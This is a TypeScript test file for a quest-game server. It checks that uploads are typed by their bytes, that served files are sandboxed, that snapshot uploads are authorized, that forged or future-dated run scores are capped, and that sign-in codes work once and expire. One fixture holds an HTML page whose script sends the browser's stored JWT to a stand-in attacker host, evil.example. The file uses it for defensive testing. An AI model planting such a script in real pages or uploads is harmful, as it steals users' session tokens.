/*
 * Checks what the server takes from clients: the bytes of uploaded files, snapshots attached to
 * runs, the copies of a run sent at its end or while it is under way, and sign-in codes. The first
 * group calls `mediaTypeOf` directly; the others send real HTTP requests through `api` to one
 * server started for the whole file. A test seeds rows straight into `standIn.db`, sends a request
 * with a token issued from that same db, then compares the reply and the stored rows. Since the
 * tests share that db, `reset` has to run before each of them.
 */
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest'
import { startStandInServer, type StandInServer } from './app.ts'
import { issueToken, newId } from './db.ts'
import { mediaTypeOf } from './uploadRules.ts'
import type { RunRow } from './routes/records.ts'

const ALICE = '5f0c1a2b3c4d5e6f7a8b9c01'
const CARMEN = '5f0c1a2b3c4d5e6f7a8b9c03'
const BORDEAUX = '6a1b2c3d4e5f60718293a4b1' // 120 points at most
const BORDEAUX_STEP = 'st-welcome'
const OTHER_QUEST = '6a1b2c3d4e5f60718293a4b5'

/**
 * Its length also serves as a number: the snapshot test expects the quest's size to grow by
 * exactly `PNG.length`.
 */
const PNG = Buffer.from(
  '89504e470d0a1a0a0000000d49484452000000010000000108060000001f15c4890000000d49444154789c6360000002000154a24f5d0000000049454e44ae426082',
  'hex',
)
/**
 * Sent below under picture names and picture types, so only a look at the bytes can tell that it
 * is a page.
 */
const PAGE = Buffer.from('<!DOCTYPE html><script>fetch("https://evil.example/?t=" + localStorage.getItem("jwt"))</script>')

let standIn: StandInServer
beforeAll(async () => {
  standIn = await startStandInServer()
})
afterAll(() => standIn.close())
// The snapshot tests count the files of a quest's folder exactly, one or none, so files and rows
// left by an earlier test would break them.
beforeEach(() => {
  standIn.reset()
})

/**
 * Reads `standIn` when called, not when defined: the variable is filled by `beforeAll`, so calling
 * this while the `describe` bodies are being collected would fail.
 */
const tokenOf = (userId: string) => issueToken(standIn.db, userId)
/**
 * The merged `headers` come after `...init` because they must replace its headers whole. Inside
 * them the caller's own come last and win over the bearer token. They are spread, so pass a plain
 * object: a `Headers` instance would spread to nothing. Without a token no Authorization header is
 * sent.
 */
const api = (path: string, init: RequestInit & { token?: string } = {}) =>
  fetch(`${standIn.url}/api/${path}`, {
    ...init,
    headers: { ...(init.token ? { Authorization: `Bearer ${init.token}` } : {}), ...init.headers },
  })
const json = (body: unknown) => ({ body: JSON.stringify(body), headers: { 'Content-Type': 'application/json' } })

/**
 * `claimed` becomes the declared type of the multipart part and `name` its file name, so both can
 * disagree with the bytes. No Content-Type header is set by hand for these bodies, because fetch
 * has to write it itself with the multipart boundary.
 */
function form(field: string, bytes: Buffer, name: string, claimed: string): FormData {
  const data = new FormData()
  data.append(field, new Blob([new Uint8Array(bytes)], { type: claimed }), name)
  return data
}

/**
 * Puts a run straight into the db. `extra` is spread last, so it overrides the defaults. Both
 * dates lie a minute in the past, so that a copy dated now is newer than the stored run.
 */
function runOf(userId: string, questId: string, extra: Partial<RunRow> = {}): RunRow {
  const run: RunRow = {
    _id: newId(),
    userId,
    questId,
    version: 1,
    status: 'in-progress',
    conditionsDone: ['start'],
    answers: [],
    dateCreated: new Date(Date.now() - 60_000).toISOString(),
    dateUpdated: new Date(Date.now() - 60_000).toISOString(),
    ...extra,
  }
  ;(standIn.db.collections.runs ??= []).push(run)
  // This is the very object that was pushed, not a copy, which lets a test read the server's
  // changes from `run.score` or `run.answers` after the request.
  return run
}

describe('the type of an uploaded file', () => {
  // Signatures with bytes of 0x80 and above are given as arrays: `Buffer.from` encodes a string as
  // UTF-8, where '\xff' would become two bytes. WebP and WAV both open with RIFF and differ only
  // from byte 8 on, as do the MP4 and M4A rows after `ftyp`, so the first four bytes are not
  // enough to decide. `undefined` stands for a file of no accepted type.
  it.each([
    ['a PNG', PNG, 'me.png', 'image/png'],
    ['a PNG named otherwise', PNG, 'me.html', 'image/png'],
    ['a JPEG', Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0, 16]), 'a.jpg', 'image/jpeg'],
    ['a GIF', Buffer.from('GIF89a\x01\x00'), 'a.gif', 'image/gif'],
    ['a WebP', Buffer.from('RIFF\x10\x00\x00\x00WEBPVP8 '), 'a.webp', 'image/webp'],
    ['an MP3 with its tag', Buffer.from('ID3\x04\x00'), 'song.mp3', 'audio/mpeg'],
    ['an MP3 frame', Buffer.from([0xff, 0xfb, 0x90, 0x44]), 'song.mp3', 'audio/mpeg'],
    ['a WAV', Buffer.from('RIFF\x10\x00\x00\x00WAVEfmt '), 'a.wav', 'audio/wav'],
    ['an MP4 video', Buffer.from('\x00\x00\x00\x18ftypmp42'), 'clip.mp4', 'video/mp4'],
    ['an M4A sound', Buffer.from('\x00\x00\x00\x18ftypM4A '), 'song.m4a', 'audio/mp4'],
    ['a WebM video', Buffer.from([0x1a, 0x45, 0xdf, 0xa3, 1]), 'clip.webm', 'video/webm'],
    ['an Ogg sound', Buffer.from('OggS\x00\x02'), 'a.ogg', 'audio/ogg'],
    ['a glTF model', Buffer.from('glTF\x02\x00\x00\x00'), 'castle.glb', 'model/gltf-binary'],
    ['an SVG picture', Buffer.from('<?xml version="1.0"?>\n<svg xmlns="http://www.w3.org/2000/svg"/>'), 'logo.svg', 'image/svg+xml'],
    ['an HTML page named as a picture', PAGE, 'me.png', undefined],
    ['an HTML page', PAGE, 'me.html', undefined],
    ['an HTML page named as an SVG', PAGE, 'me.svg', undefined],
    ['a script', Buffer.from('alert(1)'), 'a.js', undefined],
    ['a PDF', Buffer.from('%PDF-1.7'), 'a.pdf', undefined],
    ['an empty file', Buffer.alloc(0), 'a.png', undefined],
  ])('%s is %s', (_case, bytes, filename, expected) => {
    expect(mediaTypeOf({ filename, bytes })).toBe(expected)
  })
})

describe('an upload that could run script', () => {
  it('refuses an HTML page sent as a profile picture, whatever type the request claims', async () => {
    // Taken before the request, so the later comparison holds whether or not Alice already has a
    // picture.
    const before = standIn.db.users.get(ALICE)?.picture
    const reply = await api('user/picture/upload', {
      method: 'POST',
      token: tokenOf(ALICE),
      body: form('image', PAGE, 'me.png', 'image/png'),
    })
    expect(reply.status).toBe(400)
    expect(await reply.json()).toEqual({ message: 'Error: File type not allowed' })
    expect(standIn.db.users.get(ALICE)?.picture).toBe(before)
    // Other profile pictures may be in the store, so only paths that end with the name just sent
    // are looked at.
    expect([...standIn.db.uploads.keys()].filter((path) => path.startsWith('upload/profile/') && path.endsWith('me.png'))).toEqual([])
  })

  // The reverse of the test above: good bytes under a claimed `text/html`. The reply must carry
  // the type read from the bytes, and no Content-Disposition, so that a picture is still shown in
  // place and not downloaded.
  it('keeps the type of the bytes, not the claimed one, and serves the file inert', async () => {
    const reply = await api('user/picture/upload', {
      method: 'POST',
      token: tokenOf(ALICE),
      body: form('image', PNG, 'me.png', 'text/html'),
    })
    const { file } = (await reply.json()) as { file: string }
    const served = await fetch(`${standIn.url}/upload/profile/${file}`)
    expect(served.headers.get('content-type')).toBe('image/png')
    expect(served.headers.get('x-content-type-options')).toBe('nosniff')
    expect(served.headers.get('content-security-policy')).toBe('sandbox')
    expect(served.headers.get('content-disposition')).toBeNull()
  })

  it('serves a stored file that is not a picture, a sound, a video or a model as a sandboxed download', async () => {
    // Written straight into the store, past the upload check that would refuse it, so that the
    // serving headers are tested on their own.
    standIn.db.uploads.set('upload/quest/page.html', { bytes: PAGE, contentType: 'text/html; charset=utf-8' })
    const served = await fetch(`${standIn.url}/upload/quest/page.html`)
    expect(served.headers.get('content-security-policy')).toBe('sandbox')
    expect(served.headers.get('content-disposition')).toBe('attachment')
    expect(served.headers.get('x-content-type-options')).toBe('nosniff')
  })

  it("refuses a page in the studio's and the step editor's uploads too", async () => {
    const reply = await api('quest/picture/upload', {
      method: 'POST',
      token: tokenOf(ALICE),
      body: form('image', PAGE, 'cover.jpg', 'image/jpeg'),
    })
    expect(reply.status).toBe(400)
  })
})

describe('the snapshot upload', () => {
  // Leaving out `token` sends the request without a session, which the last test of this group
  // relies on.
  const upload = (questId: string, runId: string, stepId: string, token?: string) =>
    api(`quest/${questId}/snapshot/upload/${runId}/${stepId}`, { method: 'POST', token, body: form('image', PNG, 'snap.png', 'image/png') })
  const snapshots = (questId: string) =>
    [...standIn.db.uploads.keys()].filter((path) => path.startsWith(`upload/quest/${questId}/snapshot/`))

  it("stores a snapshot of the caller's own run at a step of the quest, counted in the quest's size", async () => {
    const run = runOf(ALICE, BORDEAUX)
    // Several rows can share a `questId`; the last one is taken. The object is held across the
    // upload and read again afterwards, so the new size must show on this same row.
    const quest = (standIn.db.collections.quests as { questId: string; size?: unknown }[]).filter((row) => row.questId === BORDEAUX).at(-1)!
    // An absent size counts as 0. A seeded size has to be a plain number here, since `Number` of
    // an object gives NaN; after the upload `size` is an object with `current`.
    const before = Number(quest.size ?? 0)
    const reply = await upload(BORDEAUX, run._id, BORDEAUX_STEP, tokenOf(ALICE))
    expect(reply.status).toBe(200)
    expect(snapshots(BORDEAUX)).toHaveLength(1)
    expect(quest.size).toMatchObject({ current: before + PNG.length })
  })

  // The run ids are functions because this table is built before the server has started; they are
  // called inside the test, after the reset. The caller is Alice in each row: a run that exists
  // but belongs to Carmen gives 403, while a run or step that does not fit the quest gives 404.
  it.each([
    ["another user's run", () => runOf(CARMEN, BORDEAUX)._id, BORDEAUX, BORDEAUX_STEP, 403],
    ['a run of another quest', () => runOf(ALICE, OTHER_QUEST)._id, BORDEAUX, BORDEAUX_STEP, 404],
    ['a run that does not exist', () => newId(), BORDEAUX, BORDEAUX_STEP, 404],
    ['a step of no quest', () => runOf(ALICE, BORDEAUX)._id, BORDEAUX, 'no-such-step', 404],
  ])("refuses %s and writes nothing into the quest's folder", async (_case, runId, questId, stepId, status) => {
    const reply = await upload(questId, runId(), stepId, tokenOf(ALICE))
    expect(reply.status).toBe(status)
    expect(snapshots(questId)).toEqual([])
  })

  // The run and the step are valid ones, so the absent token is the only ground for the 401.
  it('refuses a caller without a session', async () => {
    expect((await upload(BORDEAUX, runOf(ALICE, BORDEAUX)._id, BORDEAUX_STEP)).status).toBe(401)
  })
})

describe('a forged end of a run', () => {
  // Signs as the run's own player, so a reply here does not depend on who is asking, only on the
  // body. Version 1 in the path matches what `runOf` stores.
  const end = (run: RunRow, body: Record<string, unknown>) =>
    api(`run/${run._id}/quest/${run.questId}/version/1/lang/en/end`, { method: 'PUT', token: tokenOf(run.userId), ...json(body) })

  it("never scores past the quest's maximum points, nor ranks first with it", async () => {
    const run = runOf(ALICE, BORDEAUX)
    // The scores add up to 1,000,000 - 50 = 999,950, far above the quest's 120. The date is now,
    // newer than the stored run, so the copy is not set aside for its date and the cap itself is
    // tested.
    const forged = {
      answers: [
        { stepId: BORDEAUX_STEP, status: 'success', score: 1_000_000 },
        { stepId: 'x', score: -50 },
      ],
      dateUpdated: new Date().toISOString(),
    }
    const reply = (await (await end(run, forged)).json()) as { score: number }
    expect(reply.score).toBe(120)
    expect(run.score).toBe(120)
  })

  // The server holds 10 points and the copy, dated 24 hours ahead, claims 100. A reply of 10 shows
  // that the copy was ignored while the run still ended.
  it('does not take a copy dated in the future: the run ends with what the server holds', async () => {
    const run = runOf(ALICE, BORDEAUX, { answers: [{ stepId: BORDEAUX_STEP, status: 'success', score: 10 }] })
    const future = new Date(Date.now() + 24 * 3600_000).toISOString()
    const reply = (await (await end(run, { answers: [{ stepId: BORDEAUX_STEP, score: 100 }], dateUpdated: future })).json()) as {
      score: number
    }
    expect(reply.score).toBe(10)
    expect(run.dateUpdated).not.toBe(future)
  })

  it('refuses an offline update dated in the future, and caps its running score', async () => {
    const run = runOf(ALICE, BORDEAUX)
    const update = (body: Record<string, unknown>) =>
      api(`run/${run._id}/quest/${BORDEAUX}/update`, { method: 'PUT', token: tokenOf(ALICE), ...json(body) })
    // Unlike the end of a run, an update dated an hour ahead is refused outright with 400, and the
    // empty `answers` show that nothing of it was kept.
    const future = await update({ answers: [{ score: 100 }], tempScore: 100, dateUpdated: new Date(Date.now() + 3600_000).toISOString() })
    expect(future.status).toBe(400)
    expect(run.answers).toEqual([])
    // The same kind of update dated now is accepted, but its running score of 9,999 is stored as
    // 120.
    const now = await update({ answers: [{ stepId: BORDEAUX_STEP, score: 5 }], tempScore: 9_999, dateUpdated: new Date().toISOString() })
    expect(now.status).toBe(200)
    expect(run.tempScore).toBe(120)
    // Taken and folded with what the server already held of that play.
    expect(run.answers.map((record) => record.stepId)).toEqual([BORDEAUX_STEP])
  })

  // Together with the test above this bounds the tolerance for clocks: one minute ahead is
  // accepted, one hour is not. The server held no answers, so the 30 can only come from the copy.
  it('still takes a copy from a phone whose clock runs a minute fast', async () => {
    const run = runOf(ALICE, BORDEAUX)
    const reply = (await (
      await end(run, { answers: [{ stepId: BORDEAUX_STEP, score: 30 }], dateUpdated: new Date(Date.now() + 60_000).toISOString() })
    ).json()) as { score: number }
    expect(reply.score).toBe(30)
  })
})

describe('a sign-in code', () => {
  // A slash in a code would split the URL path, so it travels as `-slash-`. The body is read
  // whatever the HTTP status, since refusals are told by `status` in the JSON.
  const check = (code: string) =>
    api(`quest/${encodeURIComponent(code.split('/').join('-slash-'))}/connectandplay/qrcode/lang/en`).then(
      (reply) => reply.json() as Promise<{ status: string; user?: { jwt?: string } }>,
    )
  // Relies on `qrcodes` being there after a reset; unlike `runOf` it does not create the
  // collection. `entry` comes last and may override the defaults.
  const add = (entry: Record<string, unknown>) =>
    standIn.db.collections.qrcodes!.push({ kind: 'connectandplay', userId: CARMEN, questId: BORDEAUX, ...entry })

  it('signs in once: the same code a second time is refused', async () => {
    add({ code: 'ONCE-1' })
    expect((await check('ONCE-1')).user?.jwt).toBeTruthy()
    expect(await check('ONCE-1')).toEqual({ status: 'error', message: 'QRCodeNotValid' })
  })

  // The offsets lie on both sides of a one-day life: 25 hours is refused, one hour is accepted.
  // `expiresAt` is checked by itself in the first row, which has no `dateCreated`. A code with
  // neither date is accepted, as the test above shows.
  it.each([
    ['past its expiry', { expiresAt: new Date(Date.now() - 1000).toISOString() }, 'error'],
    ['made more than a day ago', { dateCreated: new Date(Date.now() - 25 * 3600_000).toISOString() }, 'error'],
    ['made an hour ago', { dateCreated: new Date(Date.now() - 3600_000).toISOString() }, 'ok'],
  ])('%s is %s', async (_case, dates, status) => {
    add({ code: 'DATED-1', ...dates })
    expect((await check('DATED-1')).status).toBe(status)
  })
})
